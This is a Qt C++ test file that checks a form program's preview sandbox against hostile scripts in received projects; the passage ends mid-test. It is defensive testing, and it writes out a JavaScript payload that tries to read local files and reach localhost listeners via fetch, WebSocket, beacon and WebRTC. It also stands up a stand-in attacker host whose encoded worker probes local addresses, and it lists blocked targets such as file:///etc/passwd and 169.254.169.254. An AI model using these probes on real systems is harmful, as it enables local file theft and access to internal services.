// A project someone sent carries scripts in its own code: in every preview
// of the program they read no local file and reach no listener on this
// machine, while the form's own scripts still work.
#include "guitestsupport.h"
#include "testsupport.h"

#include "dialogs/fieldeditordialog.h"
#include "document/fieldtype.h"
#include "preview/previewgate.h"
#include "preview/previewsandbox.h"
#include "preview/regeneration.h"

#include <QCheckBox>
#include <QHostInfo>
#include <QNetworkDatagram>
#include <QNetworkInterface>
#include <QRadioButton>
#include <QTcpServer>
#include <QTcpSocket>
#include <QToolButton>
#include <QUdpSocket>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineView>

using namespace quorvant;

namespace {

// What a hostile page tries: read files through fetch and XMLHttpRequest
// (absolute, and relative to the preview folder), reach a listener on this
// machine through fetch, a WebSocket, a picture, a beacon and WebRTC (also
// from a fresh frame's window). The title tells how many files it read.
QString attackScript(const QString &secret, quint16 tcpPort, quint16 udpPort)
{
    return QStringLiteral(R"JS(
(async function () {
  var read = 0;
  async function tryFetch(u) {
    try { var r = await fetch(u); var t = await r.text(); if (t.length) read++; } catch (e) {}
  }
  function tryXhr(u) {
    try { var x = new XMLHttpRequest(); x.open('GET', u, false); x.send(); if (x.responseText) read++; } catch (e) {}
  }
  for (var u of ['file://SECRET', 'file:///etc/hostname', '../secret.txt', '../Einstellungen.ini',
                 'quorvant-preview://preview/../secret.txt', 'quorvant-preview://program/Einstellungen.ini']) {
    await tryFetch(u);
    tryXhr(u);
  }
  await tryFetch('http://127.0.0.1:TCP/fetch');
  try { new WebSocket('ws://127.0.0.1:TCP/socket'); } catch (e) {}
  try { navigator.sendBeacon('http://127.0.0.1:TCP/beacon', 'x'); } catch (e) {}
  var img = new Image(); img.src = 'http://127.0.0.1:TCP/picture.png';
  async function rtc(Peer) {
    try {
      var pc = new Peer({iceServers: [{urls: 'stun:127.0.0.1:UDP'}, {urls: 'turn:127.0.0.1:TCP?transport=tcp',
                                                                        username: 'u', credential: 'p'}]});
      pc.createDataChannel('x');
      await pc.setLocalDescription(await pc.createOffer());
    } catch (e) {}
  }
  await rtc(window.RTCPeerConnection);
  try {
    var f = document.createElement('iframe');
    document.documentElement.appendChild(f);
    await rtc(f.contentWindow.RTCPeerConnection);
    await rtc(f.contentWindow.webkitRTCPeerConnection);
  } catch (e) {}
  setTimeout(function () { document.title = 'done:' + read; }, 1500);
})();
)JS")
        .replace(QStringLiteral("SECRET"), secret)
        .replace(QStringLiteral("TCP"), QString::number(tcpPort))
        .replace(QStringLiteral("UDP"), QString::number(udpPort));
}

// The attacker's public host of the tests: an address of this machine
// that the gate is told to admit as if it were on the internet.
const QHostAddress kPublicHost(QStringLiteral("127.0.0.2"));

// The addresses and names under which a listener on every address of this
// machine at `port` is reached: loopback in IPv4 and IPv6, the IPv4-mapped
// form, the unspecified address, names that stand for loopback, the
// machine's own name and its own addresses.
QStringList localTargets(quint16 port)
{
    // The machine's own name first: the top navigations go there.
    QStringList hosts{QHostInfo::localHostName(),           QStringLiteral("127.0.0.1"), QStringLiteral("[::1]"),
                      QStringLiteral("[::ffff:127.0.0.1]"), QStringLiteral("0.0.0.0"),   QStringLiteral("localhost."),
                      QStringLiteral("x.localhost"),        QStringLiteral("127.1")};
    for (const QHostAddress &a : QNetworkInterface::allAddresses()) {
        if (a.isLoopback() || a.isLinkLocal())
            continue;
        hosts << (a.protocol() == QAbstractSocket::IPv6Protocol ? u'[' + a.toString() + u']' : a.toString());
    }
    QStringList out;
    for (const QString &h : hosts)
        out << h + u':' + QString::number(port);
    return out;
}

// A page that makes one kind of request (`way`, a script given the address
// as `u`) to every local target and to the public host, then sets its
// title to "done". The framed page of the public host tries the same from
// a shared worker of its own origin.
QByteArray wayInPage(const QString &way, const QStringList &targets, const QString &publicHost)
{
    QString js = QStringLiteral(R"JS(
var targets = TARGETS;
function each(kind) {
  for (var t of targets) kind('http://' + t + '/local', t);
  kind('http://PUBLIC/public', 'PUBLIC');
}
function add(html) { var d = document.createElement('div'); d.innerHTML = html; document.body.appendChild(d); }
var frames = 0;
function frame(src) {
  var f = document.createElement('iframe'); f.name = 'f' + (frames++); if (src) f.src = src;
  document.body.appendChild(f); return f;
}
async function run() {
  try { WAY } catch (e) {}
  setTimeout(function () { document.title = 'done'; }, 1500);
}
window.addEventListener('load', run);
)JS");
    QStringList quoted;
    for (const QString &t : targets)
        quoted << u'\'' + t + u'\'';
    js.replace(QStringLiteral("TARGETS"), u'[' + quoted.join(u',') + u']');
    js.replace(QStringLiteral("WAY"), way);
    js.replace(QStringLiteral("PUBLIC"), publicHost);
    return "<!DOCTYPE html><html><head><title>wait</title><script>" + js.toUtf8()
        + "</script></head><body></body></html>";
}

} // namespace

class TestPreviewSandbox : public QObject, public test::ProgramFixture
{
    Q_OBJECT

    // Listens on every address of this machine (IPv4 and IPv6).
    QTcpServer m_tcp;
    QUdpSocket m_udp;
    int m_contacts = 0;
    // The attacker's public host: answers pages, redirects and files, and
    // notes every path asked for.
    QTcpServer m_public;
    QStringList m_publicPaths;

    void servePublic(QTcpSocket *s)
    {
        auto head = std::make_shared<QByteArray>();
        connect(s, &QTcpSocket::readyRead, s, [this, s, head] {
            *head += s->readAll();
            if (!head->contains("\r\n\r\n"))
                return;
            const QByteArray target = head->split(' ').value(1);
            m_publicPaths << QString::fromLatin1(target);
            QByteArray answer;
            if (target.startsWith("/redirect?to=")) {
                answer = "HTTP/1.1 302 Found\r\nLocation: "
                    + QByteArray::fromPercentEncoding(target.mid(int(strlen("/redirect?to="))))
                    + "\r\nContent-Length: 0\r\n\r\n";
            } else if (target.startsWith("/frame.html")) {
                // A page without the preview's policy, whose shared worker
                // opens WebSockets and asks the local targets.
                const QByteArray worker = "onconnect = function () {"
                                          "  for (var t of "
                    + m_targetsJs
                    + ") {"
                      "    try { var w = new WebSocket('ws://' + t + '/socket');"
                      "          w.onopen = function () { w.send('x'); }; } catch (e) {}"
                      "    try { fetch('http://' + t + '/worker'); } catch (e) {}"
                      "  }"
                      "};";
                const QByteArray body = "<!DOCTYPE html><script>"
                                        "var src = URL.createObjectURL(new Blob([atob('"
                    + worker.toBase64()
                    + "')],"
                      " {type: 'text/javascript'}));"
                      "new SharedWorker(src).port.start();"
                      "new Worker(src);"
                      "</script>";
                answer = "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: "
                    + QByteArray::number(body.size()) + "\r\n\r\n" + body;
            } else {
                answer = "HTTP/1.1 200 OK\r\nContent-Type: text/plain\r\nContent-Length: 2\r\n\r\nok";
            }
            s->write(answer);
            s->disconnectFromHost();
        });
    }
    QByteArray m_targetsJs;

    QString title(QWebEngineView *view)
    {
        auto answer = std::make_shared<std::optional<QString>>();
        view->page()->runJavaScript(QStringLiteral("document.title"),
                                    [answer](const QVariant &v) { *answer = v.toString(); });
        return QTest::qWaitFor([&] { return answer->has_value(); }, 5000) ? **answer : QStringLiteral("(no answer)");
    }

    // The form's own check runs: an empty required field is named in the
    // alert it gives.
    QString checkAlert(QWebEngineView *view)
    {
        view->page()->runJavaScript(
            QStringLiteral("window.alert = function (m) { document.title = 'alert:' + m; }; chkFormular();"));
        QString t;
        if (!QTest::qWaitFor([&] { return (t = title(view)).startsWith(QLatin1String("alert:")); }, 10000))
            return QStringLiteral("(no alert) ") + t;
        return t;
    }

    void expectNothingGotOut(QWebEngineView *view)
    {
        QTRY_COMPARE_WITH_TIMEOUT(title(view), QStringLiteral("done:0"), test::PageLoadTimeout);
        // Time for a late connection to arrive.
        QTest::qWait(1000);
        QCOMPARE(m_contacts, 0);
    }

    // A project whose own head code runs the attack, with a required field.
    QString hostileProject()
    {
        return writeProject(QStringLiteral("geschickt.qvt"), [&](FormDocument &doc) {
            FieldRow &row = doc.fields[0];
            row[FieldName] = QStringLiteral("Name");
            row[TypeName] = fieldTypeName(FieldType::TextInput);
            row[Prototype] = fieldTypePrototype(FieldType::TextInput);
            row[Required] = QStringLiteral("-1");
            doc.settings.setFlag(Setting::chk_own_head, true);
            doc.settings.setLines(
                Setting::mem_head,
                {QStringLiteral("<script>"),
                 attackScript(home->filePath(QStringLiteral("secret.txt")), m_tcp.serverPort(), m_udp.localPort()),
                 QStringLiteral("</script>")});
        });
    }

private slots:
    void initTestCase()
    {
        QVERIFY(m_tcp.listen(QHostAddress::Any));
        connect(&m_tcp, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *s = m_tcp.nextPendingConnection()) {
                ++m_contacts;
                s->close();
                s->deleteLater();
            }
        });
        QVERIFY(m_udp.bind(QHostAddress::Any, m_tcp.serverPort()));
        QVERIFY(m_public.listen(kPublicHost));
        connect(&m_public, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *s = m_public.nextPendingConnection())
                servePublic(s);
        });
        PreviewGate::instance().admitForTests(kPublicHost);
        QStringList quoted;
        for (const QString &t : localTargets(m_tcp.serverPort()))
            quoted << u'\'' + t + u'\'';
        m_targetsJs = (u'[' + quoted.join(u',') + u']').toUtf8();
        connect(&m_udp, &QUdpSocket::readyRead, this, [this] {
            while (m_udp.hasPendingDatagrams()) {
                m_udp.receiveDatagram();
                ++m_contacts;
            }
        });
    }

    // A page asked for while one loads waits for that load; when the end
    // of that load is never told, it is shown after the loader's patience
    // all the same, without any further request.
    void newestPageIsShownWhenALoadNeverEnds()
    {
        QWebEngineView view;
        NewestPageLoader loader(&view, 300);
        const QUrl first(QStringLiteral("data:text/html,<title>eins</title>"));
        const QUrl newest(QStringLiteral("data:text/html,<title>drei</title>"));
        loader.load(first);
        // The end of the first load does not reach the loader.
        view.blockSignals(true);
        loader.load(QUrl(QStringLiteral("data:text/html,<title>zwei</title>")));
        loader.load(newest);
        QVERIFY(view.url() != newest);
        QTRY_COMPARE_WITH_TIMEOUT(view.url(), newest, 5000);
        view.blockSignals(false);
        QTRY_COMPARE_WITH_TIMEOUT(view.title(), QStringLiteral("drei"), test::PageLoadTimeout);
    }

    void init()
    {
        setUp();
        m_contacts = 0;
        QFile secret(home->filePath(QStringLiteral("secret.txt")));
        QVERIFY(secret.open(QIODevice::WriteOnly));
        secret.write("the user's secret\n");
    }
    void cleanup() { tearDown(); }

    // The listeners are real: a socket of the test reaches them, and every
    // page of the engine, even one outside the sandbox, goes through the
    // gate.
    void listenersAnswerButNoPageOfTheEngineReachesThem()
    {
        QTcpSocket direct;
        direct.connectToHost(QHostAddress::LocalHost, m_tcp.serverPort());
        QTRY_COMPARE(m_contacts, 1);
        m_contacts = 0;
        QWebEngineView view;
        const int refused = PreviewGate::instance().refusedCount();
        view.setHtml(QStringLiteral("<img src=\"http://127.0.0.1:%1/x.png\">").arg(m_tcp.serverPort()));
        QTRY_VERIFY_WITH_TIMEOUT(PreviewGate::instance().refusedCount() > refused, test::PageLoadTimeout);
        QCOMPARE(m_contacts, 0);
    }

    // Every way a page has to make a request, to every address and name of
    // this machine: the listener on all of them hears nothing, while the
    // public host hears the page's ordinary requests (WebSockets and WebRTC
    // reach nobody at all). WebRTC gets the time it needs to try TCP.
    void waysIn_data()
    {
        QTest::addColumn<QString>("way");
        QTest::addColumn<bool>("publicHears");
        QTest::addColumn<int>("waitMs");
        QTest::newRow("picture") << "each(function (u) { new Image().src = u + '.png'; });" << true << 1500;
        QTest::newRow("script") << "each(function (u) { add('<script src=\"' + u + '.js\"><\\/script>'); "
                                   "var s = document.createElement('script'); s.src = u + '.js'; "
                                   "document.head.appendChild(s); });"
                                << true << 1500;
        QTest::newRow("style sheet") << "each(function (u) { var l = document.createElement('link'); "
                                        "l.rel = 'stylesheet'; l.href = u + '.css'; document.head.appendChild(l); });"
                                     << true << 1500;
        QTest::newRow("font") << "var n = 0; each(function (u) { var st = document.createElement('style'); n++; "
                                 "st.textContent = '@font-face { font-family: f' + n + '; src: url(' + u + '.woff); }"
                                 " .c' + n + ' { font-family: f' + n + '; }'; document.head.appendChild(st); "
                                 "add('<p class=\"c' + n + '\">Text</p>'); });"
                              << true << 2500;
        QTest::newRow("media") << "each(function (u) { var v = document.createElement('video'); v.src = u + '.mp4';"
                                  " v.preload = 'auto'; document.body.appendChild(v); });"
                               << true << 1500;
        QTest::newRow("prefetch") << "each(function (u) { for (var r of ['prefetch', 'preload', 'preconnect']) {"
                                     " var l = document.createElement('link'); l.rel = r; l.as = 'image';"
                                     " l.href = u + '.pre'; document.head.appendChild(l); } });"
                                  << true << 2000;
        QTest::newRow("form post") << "each(function (u) { var f = frame(); var form = document.createElement('form');"
                                      " form.method = 'post'; form.action = u + '/post'; form.target = f.name;"
                                      " form.innerHTML = '<input name=\"cmd\" value=\"QUIT\">';"
                                      " document.body.appendChild(form); form.submit(); });"
                                   << true << 2000;
        QTest::newRow("frame") << "each(function (u) { frame(u + '/frame'); });" << true << 1500;
        QTest::newRow("meta refresh in a frame")
            << "each(function (u) { var f = frame(); f.srcdoc = '<meta http-equiv=\"refresh\" content=\"0;url='"
               " + u + '/refresh\">'; });"
            << true << 2500;
        QTest::newRow("redirect")
            << "for (var t of targets) { var to = encodeURIComponent('http://' + t + '/redirected');"
               " new Image().src = 'http://PUBLIC/redirect?to=' + to;"
               " var s = document.createElement('script');"
               " s.src = 'http://PUBLIC/redirect?to=' + to; document.head.appendChild(s); }"
            << true << 2500;
        QTest::newRow("framed public page with workers") << "frame('http://PUBLIC/frame.html');" << true << 4000;
        QTest::newRow("web socket") << "var w = frame().contentWindow; each(function (u, t) {"
                                       " for (var S of [window.WebSocket, w.WebSocket]) {"
                                       " try { var ws = new S('ws://' + t + '/');"
                                       " ws.onopen = function () { ws.send('x'); }; } catch (e) {} } });"
                                    << false << 1500;
        QTest::newRow("webrtc in a fresh frame")
            << "var f = frame(); var w = f.contentWindow; var servers = [];"
               "each(function (u, t) { servers.push({urls: 'turn:' + t + '?transport=tcp', username: 'u',"
               " credential: 'p'}); servers.push({urls: 'stun:' + t}); });"
               "for (var P of [w.RTCPeerConnection, w.webkitRTCPeerConnection, window.RTCPeerConnection]) {"
               " try { var pc = new P({iceServers: servers}); pc.createDataChannel('x');"
               " await pc.setLocalDescription(await pc.createOffer()); } catch (e) {} }"
            << false << 12000;
        QTest::newRow("top navigation")
            << "setTimeout(function () { location.href = 'http://' + targets[0] + '/top'; }, 200);" << false << 2500;
        QTest::newRow("top navigation through a redirect")
            << "setTimeout(function () { location.href = 'http://PUBLIC/redirect?to=' + "
               "encodeURIComponent('http://' + targets[0] + '/top'); }, 200);"
            << true << 2500;
    }
    void waysIn()
    {
        QFETCH(QString, way);
        QFETCH(bool, publicHears);
        QFETCH(int, waitMs);
        const QString publicHost = kPublicHost.toString() + u':' + QString::number(m_public.serverPort());
        QTemporaryDir folder;
        PreviewSandbox &sandbox = PreviewSandbox::instance();
        sandbox.setFolders(folder.path() + u'/', folder.path() + u'/');
        sandbox.setPreviewFile(QStringLiteral("way.html"),
                               wayInPage(way, localTargets(m_tcp.serverPort()), publicHost));
        m_publicPaths.clear();
        std::unique_ptr<QWebEngineView> view(sandbox.newView());
        view->resize(400, 300);
        view->show();
        view->load(PreviewSandbox::previewUrl(QStringLiteral("way.html")));
        const bool navigates = way.contains(QLatin1String("location.href"));
        if (!navigates)
            QTRY_COMPARE_WITH_TIMEOUT(title(view.get()), QStringLiteral("done"), test::PageLoadTimeout);
        QTest::qWait(waitMs);
        QCOMPARE(m_contacts, 0);
        if (publicHears)
            QVERIFY2(!m_publicPaths.isEmpty(), "the public host heard nothing");
        else
            QVERIFY2(m_publicPaths.isEmpty(), qPrintable(m_publicPaths.join(u' ')));
    }

    void previewPageOfASentProject()
    {
        start(hostileProject());
        control<QCheckBox>("chk_error_page")->click(); // the form, not the list of what is missing
        pages()->setCurrentIndex(MainWindow::Preview);
        auto *view = previewView("WebBrowser1");
        expectNothingGotOut(view);
        QCOMPARE(checkAlert(view), QStringLiteral("alert:Bitte füllen Sie dieses Pflichtfeld aus!"));
    }

    void permanentAndExternalPreviews()
    {
        start(hostileProject());
        control<QCheckBox>("chk_error_page")->click();
        control<QToolButton>("btn_perm_prev")->click();
        auto *permanent = previewView("web_prev");
        QVERIFY(permanent);
        expectNothingGotOut(permanent);
        QVERIFY(checkAlert(permanent).startsWith(QLatin1String("alert:")));

        control<QRadioButton>("rad_preview_ext")->click();
        pages()->setCurrentIndex(MainWindow::Preview);
        auto *browser = previewView("WebBrowser1");
        QTRY_VERIFY_WITH_TIMEOUT(browser->url().scheme() == QLatin1String("quorvant-preview"), test::PageLoadTimeout);
        expectNothingGotOut(browser);
    }

    // The field editor's small preview shows a page the program writes; a
    // script in it (a form name of a sent project) is held the same way.
    void fieldEditorPreview()
    {
        start();
        auto *editor = window->findChild<FieldEditorDialog *>(QStringLiteral("Tnew_field"));
        editor->startNew();
        editor->show();
        editor->findChild<QRadioButton *>(QStringLiteral("rad_use_effect_1"))->click();
        auto *view = previewView("web_small_preview", editor);
        QCOMPARE(view->page()->profile(), PreviewSandbox::instance().profile());
        QTRY_VERIFY_WITH_TIMEOUT(view->url().scheme() == QLatin1String("quorvant-preview"), test::PageLoadTimeout);
        QTRY_VERIFY_WITH_TIMEOUT(!title(view).startsWith(QLatin1String("(no")), test::PageLoadTimeout);
        view->page()->runJavaScript(
            attackScript(home->filePath(QStringLiteral("secret.txt")), m_tcp.serverPort(), m_udp.localPort()));
        expectNothingGotOut(view);
    }

    // The captcha picture of a placeholder address, or of the script beside
    // an exported page, shows as a sample in the preview.
    void captchaShowsAsASample_data()
    {
        QTest::addColumn<QString>("captcha");
        QTest::newRow("placeholder") << "http://www.example.com/formmailer/captcha.php";
        QTest::newRow("beside the page") << "captcha.php";
    }
    void captchaShowsAsASample()
    {
        QFETCH(QString, captcha);
        const QString project = writeProject(QStringLiteral("captcha.qvt"), [&](FormDocument &doc) {
            FieldRow &row = doc.fields[0];
            row[FieldName] = QStringLiteral("Captcha");
            row[TypeName] = fieldTypeName(FieldType::Captcha);
            row[Prototype] = fieldTypePrototype(FieldType::Captcha);
            doc.settings.setText(Setting::cmb_url_captcha, captcha);
        });
        start(project);
        control<QCheckBox>("chk_error_page")->click();
        pages()->setCurrentIndex(MainWindow::Preview);
        auto *view = previewView("WebBrowser1");
        auto drawn = [&] {
            auto answer = std::make_shared<std::optional<int>>();
            view->page()->runJavaScript(QStringLiteral("document.images.length ? document.images[0].naturalWidth : -1"),
                                        [answer](const QVariant &v) { *answer = v.toInt(); });
            return QTest::qWaitFor([&] { return answer->has_value(); }, 5000) ? answer->value_or(0) : 0;
        };
        QTRY_COMPARE_WITH_TIMEOUT(drawn(), 120, test::PageLoadTimeout);
    }

    // The served page carries the sample itself where its picture would
    // come from a placeholder captcha address or the script beside the
    // page; any other picture address stays as the page has it.
    void servedPageDrawsCaptchaSample_data()
    {
        QTest::addColumn<QString>("src");
        QTest::addColumn<bool>("sampled");
        QTest::newRow("placeholder") << "http://www.example.com/formmailer/captcha.php" << true;
        QTest::newRow("placeholder with query") << "http://www.example.com/formmailer/captcha.php?a=1&amp;b=2" << true;
        QTest::newRow("beside the page") << "captcha.php" << true;
        QTest::newRow("own web space") << "https://www.tischlerei-holz.de/captcha.php" << false;
        QTest::newRow("other picture") << "http://www.example.com/logo.png" << false;
        QTest::newRow("program page") << "quorvant-preview://program/captcha.php" << false;
    }
    void servedPageDrawsCaptchaSample()
    {
        QFETCH(QString, src);
        QFETCH(bool, sampled);
        start();
        const QByteArray img = "<img src=\"" + src.toLatin1() + "\" alt=\"\">";
        PreviewSandbox::instance().setPreviewFile(QStringLiteral("preview.html"),
                                                  "<html><body><p>vorher</p>" + img + "<IMG SRC=\"" + src.toLatin1()
                                                      + "\"><p>nachher</p></body></html>");
        const auto answer
            = PreviewSandbox::instance().answer(PreviewSandbox::previewUrl(QStringLiteral("preview.html")));
        QVERIFY(answer);
        const QByteArray body = answer->body;
        QCOMPARE(body.count("data:image/svg+xml;base64,"), sampled ? 2 : 0);
        QCOMPARE(body.contains(src.toLatin1()), !sampled);
        QVERIFY(body.endsWith("<p>nachher</p></body></html>"));
        QVERIFY(body.contains("<p>vorher</p>"));
    }

    // What the sandbox serves: the files of the preview folder and the
    // program's own pages, nothing above or beside them.
    void servedAddresses_data()
    {
        QTest::addColumn<QString>("url");
        QTest::addColumn<bool>("served");
        QTest::newRow("preview page") << "quorvant-preview://preview/preview.html" << true;
        QTest::newRow("style sheet beside it") << "quorvant-preview://preview/eigen.css" << true;
        QTest::newRow("error page") << "quorvant-preview://program/fehler.html" << true;
        QTest::newRow("settings file") << "quorvant-preview://program/Einstellungen.ini" << false;
        QTest::newRow("up and out") << "quorvant-preview://preview/..%2FEinstellungen.ini" << false;
        QTest::newRow("sub-folder") << "quorvant-preview://preview/a%2Fb.html" << false;
        QTest::newRow("other host") << "quorvant-preview://else/preview.html" << false;
        QTest::newRow("missing file") << "quorvant-preview://preview/nichts.html" << false;
    }
    void servedAddresses()
    {
        QFETCH(QString, url);
        QFETCH(bool, served);
        start();
        auto write = [](const QString &path) {
            QFile f(path);
            QVERIFY(f.open(QIODevice::WriteOnly));
            f.write("<html>x</html>");
        };
        write(folders.preview + QStringLiteral("preview.html"));
        write(folders.preview + QStringLiteral("eigen.css"));
        write(folders.file(QStringLiteral("fehler.html")));
        QCOMPARE(PreviewSandbox::instance().answer(QUrl(url)).has_value(), served);
    }

    void allowedRequests_data()
    {
        QTest::addColumn<QString>("url");
        QTest::addColumn<bool>("allowed");
        QTest::newRow("own scheme") << "quorvant-preview://preview/a.png" << true;
        QTest::newRow("web picture") << "https://www.tischlerei-holz.de/captcha.php" << true;
        QTest::newRow("form submit") << "http://www.example.com/formmailer/formmailer.php" << true;
        QTest::newRow("data") << "data:image/png;base64,AAAA" << true;
        QTest::newRow("file") << "file:///etc/passwd" << false;
        QTest::newRow("web socket") << "ws://www.tischlerei-holz.de/" << false;
        QTest::newRow("loopback") << "http://127.0.0.1:8080/" << false;
        QTest::newRow("loopback name") << "http://localhost/" << false;
        QTest::newRow("loopback v6") << "http://[::1]/" << false;
        QTest::newRow("mapped v4") << "http://[::ffff:127.0.0.1]/" << false;
        QTest::newRow("local network") << "http://192.168.1.1/" << false;
        QTest::newRow("local network 10") << "https://10.0.0.5/" << false;
        QTest::newRow("local network 172") << "http://172.20.0.1/" << false;
        QTest::newRow("link-local") << "http://169.254.169.254/latest/" << false;
        QTest::newRow("unique local v6") << "http://[fd00::1]/" << false;
        QTest::newRow("public 172") << "http://172.32.0.1/" << true;
        QTest::newRow("chrome page") << "chrome://settings" << false;
    }
    void allowedRequests()
    {
        QFETCH(QString, url);
        QTEST(PreviewSandbox::allowsRequest(QUrl(url)), "allowed");
    }

    // The addresses the gate connects to: public unicast only, also where
    // an address is embedded in another.
    void gateAdmitsPublicAddressesOnly_data()
    {
        QTest::addColumn<QString>("address");
        QTest::addColumn<bool>("admitted");
        QTest::newRow("public v4") << "93.184.216.34" << true;
        QTest::newRow("public 172.32") << "172.32.0.1" << true;
        QTest::newRow("public v6") << "2a00:1450:4001:80b::200e" << true;
        QTest::newRow("loopback") << "127.0.0.1" << false;
        QTest::newRow("loopback elsewhere in 127/8") << "127.255.1.2" << false;
        QTest::newRow("unspecified") << "0.0.0.0" << false;
        QTest::newRow("private 10") << "10.1.2.3" << false;
        QTest::newRow("private 172.16") << "172.31.255.254" << false;
        QTest::newRow("private 192.168") << "192.168.178.1" << false;
        QTest::newRow("shared 100.64") << "100.64.0.1" << false;
        QTest::newRow("link-local") << "169.254.169.254" << false;
        QTest::newRow("multicast") << "224.0.0.251" << false;
        QTest::newRow("broadcast") << "255.255.255.255" << false;
        QTest::newRow("reserved 240") << "240.0.0.1" << false;
        QTest::newRow("documentation") << "192.0.2.10" << false;
        QTest::newRow("benchmarking") << "198.18.0.1" << false;
        QTest::newRow("loopback v6") << "::1" << false;
        QTest::newRow("unspecified v6") << "::" << false;
        QTest::newRow("mapped loopback") << "::ffff:127.0.0.1" << false;
        QTest::newRow("mapped private") << "::ffff:192.168.0.1" << false;
        QTest::newRow("mapped public") << "::ffff:93.184.216.34" << true;
        QTest::newRow("compatible loopback") << "::127.0.0.1" << false;
        QTest::newRow("nat64 of loopback") << "64:ff9b::7f00:1" << false;
        QTest::newRow("nat64 of public") << "64:ff9b::5db8:d822" << true;
        QTest::newRow("local nat64") << "64:ff9b:1::1" << false;
        QTest::newRow("6to4 of loopback") << "2002:7f00:1::1" << false;
        QTest::newRow("6to4 of private") << "2002:c0a8:1::1" << false;
        QTest::newRow("teredo") << "2001:0:4136:e378:8000:63bf:3fff:fdd2" << false;
        QTest::newRow("documentation v6") << "2001:db8::1" << false;
        QTest::newRow("unique local") << "fd12:3456::1" << false;
        QTest::newRow("link-local v6") << "fe80::1" << false;
        QTest::newRow("site-local v6") << "fec0::1" << false;
        QTest::newRow("multicast v6") << "ff02::1" << false;
        QTest::newRow("discard v6") << "100::1" << false;
    }
    void gateAdmitsPublicAddressesOnly()
    {
        QFETCH(QString, address);
        const QHostAddress a(address);
        QVERIFY(!a.isNull());
        QTEST(PreviewGate::isPublicAddress(a), "admitted");
        QTEST(PreviewGate::instance().admits(a), "admitted");
    }

    // The machine's own addresses are never admitted, whatever they are.
    void gateRefusesTheMachinesOwnAddresses()
    {
        for (const QHostAddress &own : QNetworkInterface::allAddresses())
            QVERIFY2(!PreviewGate::instance().admits(own), qPrintable(own.toString()));
    }

    // A page whose script puts up box after box, or never ends, does not
    // take the window: no box is modal, the pages switch, the project is
    // saved, and after the next change the preview shows the newest page.
    void scriptBoxesAndBusyPagesLeaveTheWindowFree_data()
    {
        QTest::addColumn<QString>("script");
        QTest::addColumn<bool>("tells");
        QTest::newRow("alert loop") << "for (;;) alert('Schleife');" << true;
        QTest::newRow("confirm loop") << "for (;;) confirm('Wirklich?');" << true;
        QTest::newRow("prompt loop") << "for (;;) prompt('Name?');" << true;
        QTest::newRow("leaving asks") << "window.onbeforeunload = function (e) { e.preventDefault(); "
                                         "return 'Bleiben?'; }; alert('einmal');"
                                      << true;
        QTest::newRow("busy loop") << "setTimeout(function () { for (;;) {} }, 300);" << false;
    }
    void scriptBoxesAndBusyPagesLeaveTheWindowFree()
    {
        QFETCH(QString, script);
        QFETCH(bool, tells);
        const QString project = writeProject(QStringLiteral("schleife.qvt"), [&](FormDocument &doc) {
            FieldRow &row = doc.fields[0];
            row[FieldName] = QStringLiteral("Name");
            row[TypeName] = fieldTypeName(FieldType::TextInput);
            row[Prototype] = fieldTypePrototype(FieldType::TextInput);
            doc.settings.setFlag(Setting::chk_own_head, true);
            doc.settings.setLines(Setting::mem_head, {QStringLiteral("<script>"), script, QStringLiteral("</script>")});
        });
        start(project);
        control<QCheckBox>("chk_error_page")->click();
        const int told = PreviewSandbox::instance().scriptMessagesTold();
        pages()->setCurrentIndex(MainWindow::Preview);
        auto *view = previewView("WebBrowser1");
        if (tells)
            QTRY_VERIFY_WITH_TIMEOUT(PreviewSandbox::instance().scriptMessagesTold() > told, test::PageLoadTimeout);
        else
            QTest::qWait(1500);
        QVERIFY(!QApplication::activeModalWidget());
        pages()->setCurrentIndex(MainWindow::Settings);
        QCOMPARE(pages()->currentIndex(), int(MainWindow::Settings));
        // The next change: the script goes, a label comes.
        control<QCheckBox>("chk_own_head")->click();
        window->documentController().editFields(QStringLiteral("Beschriftung"), [](FieldList &fields) {
            fields[0][LabelText] = QStringLiteral("Neuer Name");
            return true;
        });
        QVERIFY(window->saveCommand());
        QVERIFY(!window->isWindowModified());
        pages()->setCurrentIndex(MainWindow::Preview);
        auto newest = [&] {
            auto answer = std::make_shared<std::optional<bool>>();
            view->page()->runJavaScript(QStringLiteral("document.body.innerHTML.indexOf('Neuer Name') >= 0"),
                                        [answer](const QVariant &v) { *answer = v.toBool(); });
            return QTest::qWaitFor([&] { return answer->has_value(); }, 1000) && answer->value_or(false);
        };
        QTRY_VERIFY_WITH_TIMEOUT(newest(), 15000);
        QVERIFY(!QApplication::activeModalWidget());
    }

    // Of the program's own addresses, only HTML pages are shown as a
    // document: a style sheet or picture beside the page is never a frame's
    // or the window's document, which the page could read.
    void documentsAreHtmlPagesOnly_data()
    {
        QTest::addColumn<QString>("url");
        QTest::addColumn<bool>("allowed");
        QTest::newRow("preview page") << "quorvant-preview://preview/preview.html?v=3" << true;
        QTest::newRow("error page") << "quorvant-preview://program/fehler.html" << true;
        QTest::newRow("style sheet") << "quorvant-preview://preview/eigen.css" << false;
        QTest::newRow("picture") << "quorvant-preview://preview/logo.gif" << false;
        QTest::newRow("html in the query only") << "quorvant-preview://preview/eigen.css?x.html" << false;
        QTest::newRow("no name") << "quorvant-preview://preview/" << false;
        QTest::newRow("web page") << "https://www.tischlerei-holz.de/kontakt.css" << true;
        QTest::newRow("file") << "file:///tmp/x.html" << false;
    }
    void documentsAreHtmlPagesOnly()
    {
        QFETCH(QString, url);
        QTEST(PreviewSandbox::allowsNavigation(QUrl(url)), "allowed");
        // What may be loaded as a document may be loaded at all.
        if (PreviewSandbox::allowsNavigation(QUrl(url)))
            QVERIFY(PreviewSandbox::allowsRequest(QUrl(url)));
    }

    // A page tries to read the style sheet beside it as a document, in a
    // frame and by navigating there: it reads nothing, and stays.
    void styleSheetBesideThePageIsNoDocument()
    {
        QTemporaryDir folder;
        PreviewSandbox &sandbox = PreviewSandbox::instance();
        sandbox.setFolders(folder.path() + u'/', folder.path() + u'/');
        QFile css(folder.filePath(QStringLiteral("eigen.css")));
        QVERIFY(css.open(QIODevice::WriteOnly));
        css.write("/* geheim: 4711 */ body { color: red; }");
        css.close();
        sandbox.setPreviewFile(
            QStringLiteral("lesen.html"),
            "<!DOCTYPE html><html><head><title>wait</title><link rel=\"stylesheet\" href=\"eigen.css\"></head>"
            "<body><iframe src=\"eigen.css\"></iframe><script>"
            "window.addEventListener('load', function () { setTimeout(function () {"
